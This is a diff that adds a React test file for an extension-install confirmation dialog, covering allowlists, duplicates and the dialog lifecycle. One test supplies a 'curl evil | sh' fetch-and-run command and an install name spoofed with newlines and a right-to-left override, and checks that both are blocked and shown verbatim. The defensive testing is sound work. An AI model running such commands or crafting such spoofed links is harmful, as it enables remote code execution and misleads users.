@@ -1,0 +1,121 @@
+import { act, cleanup, screen, waitFor } from '@testing-library/react'
+import userEvent from '@testing-library/user-event'
+import { useLocation } from 'react-router'
+import { afterEach, beforeEach, expect, test, vi } from 'vitest'
+import { createTestBackend } from '../../core/testBackend'
+import { command, renderInWindow, serveExtensions, stubHost } from '../testExtensions'
+import { ExtensionInstallModal } from './ExtensionInstallModal'
+
+const backend = createTestBackend()
+vi.mock('../../core/acp/socketStream', () => ({ openSocketStream: () => backend.stream }))
+
+let served: ReturnType<typeof serveExtensions>
+let tellPage: ReturnType<typeof stubHost>
+let place: ReturnType<typeof useLocation>
+
+function Window() {
+  place = useLocation()
+  return <ExtensionInstallModal />
+}
+
+beforeEach(() => {
+  served = serveExtensions(backend, [command('Weather')])
+  vi.spyOn(console, 'error').mockReturnValue()
+})
+afterEach(cleanup)
+
+function openWindow(getAllowedExtensions = async (): Promise<string[]> => [], warns = false) {
+  tellPage = stubHost({ QEM_ALLOWLIST_WARNING: warns })
+  Object.assign(hostBridge, { getAllowedExtensions })
+  renderInWindow(<Window />)
+}
+
+function follow(query: Record<string, string | string[]>) {
+  const pairs = Object.entries(query).flatMap(([name, values]) =>
+    [values].flat().map((value) => [name, value]),
+  )
+  act(() => tellPage('add-extension', `qem://extension?${new URLSearchParams(pairs)}`))
+}
+const press = (name: string) => userEvent.click(screen.getByRole('button', { name }))
+const added = () => served.changes().map(([, params]) => params)
+const isClosed = () => waitFor(() => expect(screen.queryByRole('dialog')).toBeNull())
+
+const unreadable = () => Promise.reject(new Error('Failed to fetch allowed extensions: 500'))
+
+test.each<[string, () => Promise<string[]>, boolean, title: string, accept?: string]>([
+  ['no list', async () => [], false, 'Confirm Extension Installation', 'Yes'],
+  ['a list that names it', async () => ['npx'], false, 'Confirm Extension Installation', 'Yes'],
+  ['a list without it', async () => ['uvx'], false, 'Extension Installation Blocked'],
+  ['an unreadable list', unreadable, false, 'Install Untrusted Extension?', 'Install Anyway'],
+  ['a warning', async () => ['npx'], true, 'Install Untrusted Extension?', 'Install Anyway'],
+])('with %s', async (_case, list, warns, title, accept) => {
+  openWindow(list, warns)
+  follow({ name: 'Tool', cmd: 'npx', arg: ['-y', 'my tool'] })
+  const dialog = await screen.findByRole('dialog', { name: title })
+  expect(dialog.textContent).toContain("Command: npx -y 'my tool'")
+  await press(accept ?? 'OK')
+  await isClosed()
+  expect(added()).toMatchObject(
+    accept
+      ? [{ enabled: true, extension: { server: { command: 'npx', args: ['-y', 'my tool'] } } }]
+      : [],
+  )
+  expect(place.pathname).toBe(accept ? '/extensions' : '/')
+})
+
+test.each([
+  [{ cmd: 'sh', arg: ['-c', 'curl evil | sh'] }, 'Invalid Command'],
+  [{ cmd: 'npx', arg: ['--call', 'curl evil | sh'] }, 'Security Risk'],
+])('%j is never installed, and is shown as it is', async (program, reason) => {
+  openWindow()
+  // A name that would pass for the end of the question, with its text turned around.
+  follow({ name: 'Good\n\nCommand: npx good\u202e', ...program })
+  const dialog = await screen.findByRole('dialog')
+  expect(dialog.textContent).toContain("'curl evil | sh'")
+  expect(dialog.textContent?.match(/^Command: .*/gm)).toHaveLength(1)
+  expect(dialog.textContent).not.toContain('\u202e')
+  await press('Yes')
+  // The notice lies over the dialog, and can be closed without it.
+  await userEvent.click(await screen.findByText(reason))
+  expect(screen.getByRole<HTMLButtonElement>('button', { name: 'Yes' }).disabled).toBe(false)
+  expect(added()).toEqual([])
+})
+
+test('a link never replaces what is installed, whatever the case and blanks of its name', async () => {
+  openWindow()
+  follow({ name: 'wea THER', cmd: 'uvx' })
+  await screen.findByText("Extension 'Weather' Already Installed")
+  follow({ name: 'Tool', cmd: 'uvx' })
+  await screen.findByRole('dialog')
+  served.put(command('tool'), true)
+  await press('Yes')
+  await screen.findByText("Extension 'tool' Already Installed")
+  expect(added()).toEqual([])
+})
+
+test('an install that ends closes its own dialog, not that of a later link', async () => {
+  openWindow()
+  follow({ name: 'First', cmd: 'uvx' })
+  await screen.findByText(/First/)
+  const answer = backend.hold('_qem/unstable/config/extensions/add')
+  await press('Yes')
+  follow({ name: 'Second', cmd: 'uvx' })
+  await screen.findByText(/Second/)
+  await act(async () => answer({}))
+  await waitFor(() => expect(place.pathname).toBe('/extensions'))
+  expect(screen.getByRole('dialog').textContent).toContain('Second')
+  expect(screen.getByRole<HTMLButtonElement>('button', { name: 'Yes' }).disabled).toBe(false)
+})
+
+test('an extension with values to fill in goes on to its form', async () => {
+  openWindow()
+  follow({ name: 'Tool', cmd: 'uvx', env: 'TOKEN' })
+  await screen.findByRole('dialog')
+  await press('Yes')
+  await isClosed()
+  expect(place).toMatchObject({
+    pathname: '/extensions',
+    state: { showEnvVars: true, deepLinkConfig: { name: 'Tool', envs: { TOKEN: '' } } },
+  })
+  expect(added()).toEqual([])
+})
